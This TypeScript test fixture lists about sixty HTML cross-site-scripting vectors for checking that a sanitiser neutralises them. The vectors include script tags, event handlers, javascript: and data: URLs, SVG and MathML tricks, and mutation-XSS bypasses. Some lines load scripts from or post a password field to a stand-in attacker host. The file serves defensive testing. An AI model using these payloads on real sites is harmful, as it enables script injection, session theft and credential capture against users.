/**
 * Known ways of running code through HTML, as a server's rich text could
 * carry them. Each vector, if it worked, would call `__xss(<its number>)`,
 * open a dialog, navigate the app away or fetch from the attacker's address;
 * the journeys that plant them fail on any of these.
 *
 * `violations` names the content-policy refusals a vector provokes while it is
 * parsed to be sanitised (a browser may check an inline handler as soon as it
 * meets one); `alone` marks the vectors that could hide another one's effect
 * (a `<base>` or a refresh changes the whole page, a mutation may swallow the
 * markup after it), planted on their own.
 */

/** An address no journey may ever reach: where stolen data or a foreign page would come from. */
export const ATTACKER = 'http://attacker.invalid';

export type VectorClass =
  | 'script tag'
  | 'event attribute'
  | 'javascript: URL'
  | 'data: URL'
  | 'SVG'
  | 'MathML'
  | 'mutation'
  | 'base'
  | 'meta refresh'
  | 'active content';

export interface Vector {
  id: number;
  cls: VectorClass;
  html: string;
  /** Content-policy refusals the parse provokes. */
  violations?: Refusal[];
  /** Planted on its own. */
  alone?: boolean;
}

/**
 * The refusals a parse may provoke: the report's directive, or the browser's
 * console line for it.
 */
export const REFUSALS = {
  /** an event-handler attribute */
  handler: /script-src-attr inline|Executing inline event handler/,
  /** a `<style>` element */
  styleElement: /style-src-elem inline|Applying inline style violates/,
  /** a `style` attribute */
  styleAttribute: /style-src-attr inline|Applying inline style violates/,
  /** a `<base>` address */
  base: /base-uri |document's base URI/,
} as const;
export type Refusal = keyof typeof REFUSALS;

const s = (id: number) => `__xss(${id})`;

const table: (Omit<Vector, 'id' | 'html'> & { html: (n: number) => string })[] = [
  // Script elements, however spelt.
  { cls: 'script tag', html: (n) => `<script>${s(n)}</script>` },
  { cls: 'script tag', html: (n) => `<SCRIPT type="module">${s(n)}</SCRIPT>` },
  { cls: 'script tag', html: (n) => `<script src="${ATTACKER}/${n}.js"></script>` },
  { cls: 'script tag', html: (n) => `<scr<script>ipt>${s(n)}</scr</script>ipt>` },
  { cls: 'script tag', html: (n) => `<template><script>${s(n)}</script></template>` },
  { cls: 'script tag', html: (n) => `<div><script/src=data:,${s(n)}></script></div>` },

  // Event-handler attributes.
  { cls: 'event attribute', html: (n) => `<img src="/none-${n}.png" onerror="${s(n)}">`, violations: ['handler'] },
  { cls: 'event attribute', html: (n) => `<img src=x:1 OnErRoR=${s(n)}>`, violations: ['handler'] },
  { cls: 'event attribute', html: (n) => `<img/src="/none-${n}.png"/onerror=${s(n)}>`, violations: ['handler'] },
  { cls: 'event attribute', html: (n) => `<body onload="${s(n)}">`, violations: ['handler'] },
  {
    cls: 'event attribute',
    html: (n) => `<details open ontoggle="${s(n)}"><summary>摘要</summary></details>`,
    violations: ['handler'],
  },
  {
    cls: 'event attribute',
    html: (n) => `<p onclick="${s(n)}" onmouseover="${s(n)}">点我 ${n}</p>`,
    violations: ['handler'],
  },
  { cls: 'event attribute', html: (n) => `<video><source onerror="${s(n)}"></video>`, violations: ['handler'] },
  {
    cls: 'event attribute',
    html: (n) => `<audio src="/none-${n}.mp3" onerror="${s(n)}"></audio>`,
    violations: ['handler'],
  },
  { cls: 'event attribute', html: (n) => `<marquee onstart="${s(n)}">走马灯</marquee>` },
  { cls: 'event attribute', html: (n) => `<input autofocus onfocus="${s(n)}">`, violations: ['handler'] },

  // javascript: addresses, plain and disguised.
  { cls: 'javascript: URL', html: (n) => `<a href="javascript:${s(n)}">链接 ${n}</a>` },
  { cls: 'javascript: URL', html: (n) => `<a href="JaVaScRiPt:${s(n)}">链接 ${n}</a>` },
  { cls: 'javascript: URL', html: (n) => `<a href="&#106;&#97;vascript&colon;${s(n)}">链接 ${n}</a>` },
  { cls: 'javascript: URL', html: (n) => `<a href=" java&#9;scr&#10;ipt:${s(n)}">链接 ${n}</a>` },
  { cls: 'javascript: URL', html: (n) => `<a href="\x01javascript:${s(n)}">链接 ${n}</a>` },
  {
    cls: 'javascript: URL',
    html: (n) =>
      `<map name="m${n}"><area shape="rect" coords="0,0,50,50" href="javascript:${s(n)}"></map><img usemap="#m${n}" src="/none-${n}.png" width="50" height="50">`,
  },
  { cls: 'javascript: URL', html: (n) => `<form action="javascript:${s(n)}"><button>提交 ${n}</button></form>` },
  { cls: 'javascript: URL', html: (n) => `<iframe src="javascript:${s(n)}"></iframe>` },

  // data: addresses that would carry a page or a script.
  { cls: 'data: URL', html: (n) => `<a href="data:text/html,<script>opener.${s(n)}</script>">链接 ${n}</a>` },
  {
    cls: 'data: URL',
    html: (n) => `<a href="data:text/html;base64,${btoa(`<script>opener.${s(n)}</script>`)}">链接 ${n}</a>`,
  },
  { cls: 'data: URL', html: (n) => `<object data="data:text/html,<script>parent.${s(n)}</script>"></object>` },
  { cls: 'data: URL', html: (n) => `<embed src="data:image/svg+xml,<svg onload='parent.${s(n)}'/>">` },
  { cls: 'data: URL', html: (n) => `<img src="data:image/svg+xml,<svg onload='${s(n)}'/>">` },
  { cls: 'data: URL', html: (n) => `<iframe srcdoc="<script>parent.${s(n)}</script>"></iframe>` },

  // SVG: scripts, animated addresses, foreign content.
  { cls: 'SVG', html: (n) => `<svg><script>${s(n)}</script></svg>` },
  { cls: 'SVG', html: (n) => `<svg onload="${s(n)}"><circle r="2"></circle></svg>`, violations: ['handler'] },
  {
    cls: 'SVG',
    html: (n) =>
      `<svg width="80" height="30"><a xlink:href="javascript:${s(n)}"><text x="4" y="20">链接 ${n}</text></a></svg>`,
  },
  {
    cls: 'SVG',
    html: (n) =>
      `<svg width="80" height="30"><a><animate attributeName="href" values="javascript:${s(n)}"/><text x="4" y="20">链接 ${n}</text></a></svg>`,
  },
  { cls: 'SVG', html: (n) => `<svg><set attributeName="onmouseover" to="${s(n)}"/></svg>` },
  {
    cls: 'SVG',
    html: (n) => `<svg><foreignObject><img src="/none-${n}.png" onerror="${s(n)}"></foreignObject></svg>`,
    violations: ['handler'],
  },
  { cls: 'SVG', html: (n) => `<svg><image href="/none-${n}.png" onerror="${s(n)}"/></svg>`, violations: ['handler'] },
  {
    cls: 'SVG',
    html: (n) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${s(n)}'/></svg>#x"/></svg>`,
  },

  // MathML: addresses on formula elements and namespace confusion.
  { cls: 'MathML', html: (n) => `<math href="javascript:${s(n)}"><mi>链接 ${n}</mi></math>` },
  {
    cls: 'MathML',
    html: (n) =>
      `<math><maction actiontype="statusline" xlink:href="javascript:${s(n)}"><mi>链接 ${n}</mi></maction></math>`,
  },
  {
    cls: 'MathML',
    html: (n) =>
      `<math><mtext><table><mglyph><style><img src="/none-${n}.png" onerror="${s(n)}"></style></mglyph></table></mtext></math>`,
    violations: ['styleElement'],
  },
  {
    cls: 'MathML',
    html: (n) => `<form><math><mtext></form><form><mglyph><style></math><img src="/none-${n}.png" onerror="${s(n)}">`,
    alone: true,
    violations: ['styleElement'],
  },

  // Mutation: markup that reads differently once serialised and parsed again.
  {
    cls: 'mutation',
    html: (n) => `<noscript><p title="</noscript><img src=/none-${n}.png onerror=${s(n)}>"></noscript>`,
    alone: true,
  },
  {
    cls: 'mutation',
    html: (n) => `<svg></p><style><a id="</style><img src=/none-${n}.png onerror=${s(n)}>">`,
    alone: true,
    violations: ['styleElement', 'handler'],
  },
  {
    cls: 'mutation',
    html: (n) => `<svg><p><style><a id="</style><img src=/none-${n}.png onerror=${s(n)}>">`,
    alone: true,
    violations: ['styleElement', 'handler'],
  },
  {
    cls: 'mutation',
    html: (n) => `<xmp><p title="</xmp><img src=/none-${n}.png onerror=${s(n)}>">`,
    violations: ['handler'],
  },
  {
    cls: 'mutation',
    html: (n) => `<textarea><p title="</textarea><img src=/none-${n}.png onerror=${s(n)}>">`,
    violations: ['handler'],
  },
  {
    cls: 'mutation',
    html: (n) => `<svg><style><![CDATA[</style><img src=/none-${n}.png onerror=${s(n)}>]]></style></svg>`,
    violations: ['styleElement'],
  },
  { cls: 'mutation', html: (n) => `<!--><img src=/none-${n}.png onerror=${s(n)}>-->`, violations: ['handler'] },
  { cls: 'mutation', html: (n) => `<a title="&lt;/a&gt;&lt;img src=x onerror=${s(n)}&gt;">注 ${n}</a>` },

  // <base>: relative addresses after it would point at the attacker.
  {
    cls: 'base',
    html: (n) => `<base href="${ATTACKER}/"><img src="base-${n}.png" alt="base ${n}"><a href="page-${n}">链接 ${n}</a>`,
    alone: true,
    violations: ['base'],
  },
  { cls: 'base', html: (n) => `<base href="javascript:${s(n)}//"><a href="/x">链接 ${n}</a>`, alone: true },

  // <meta> refresh: a navigation away, or to script.
  { cls: 'meta refresh', html: (n) => `<meta http-equiv="refresh" content="0;url=${ATTACKER}/${n}">`, alone: true },
  { cls: 'meta refresh', html: (n) => `<meta http-equiv="refresh" content="0;url=javascript:${s(n)}">`, alone: true },

  // Styles, frames, objects and forms that fetch, frame or submit.
  { cls: 'active content', html: (n) => `<link rel="stylesheet" href="${ATTACKER}/${n}.css">` },
  {
    cls: 'active content',
    html: (n) => `<style>@import "${ATTACKER}/${n}.css"; body { display: none }</style>`,
    violations: ['styleElement'],
  },
  {
    cls: 'active content',
    html: (n) => `<p style="background: url(${ATTACKER}/${n}.png)">样式 ${n}</p>`,
    violations: ['styleAttribute'],
  },
  { cls: 'active content', html: (n) => `<iframe src="${ATTACKER}/${n}"></iframe>` },
  { cls: 'active content', html: (n) => `<object data="${ATTACKER}/${n}"></object><embed src="${ATTACKER}/${n}e">` },
  {
    cls: 'active content',
    html: (n) =>
      `<form action="${ATTACKER}/${n}" method="post"><input name="pwd" value="x"><button>提交 ${n}</button></form>`,
  },
];

export const VECTORS: Vector[] = table.map((v, i) => ({ ...v, id: i + 1, html: v.html(i + 1) }));

/** The vectors planted together, and those planted one by one. */
export const TOGETHER = VECTORS.filter((v) => !v.alone);
export const ALONE = VECTORS.filter((v) => v.alone);

/** Many vectors in one rich text, each in its own paragraph so that a broken one stays local. */
export function planted(vectors: readonly Vector[]): string {
  return ['<p>正文开始</p>', ...vectors.map((v) => `<div>${v.html}</div>`), '<p>正文结束</p>'].join('\n');
}

/** The content-policy refusals any of these vectors may provoke, or undefined when none. */
export function expectedRefusals(vectors: readonly Vector[]): RegExp | undefined {
  const named = new Set(vectors.flatMap((v) => v.violations ?? []));
  return named.size ? new RegExp([...named].map((r) => REFUSALS[r].source).join('|')) : undefined;
}
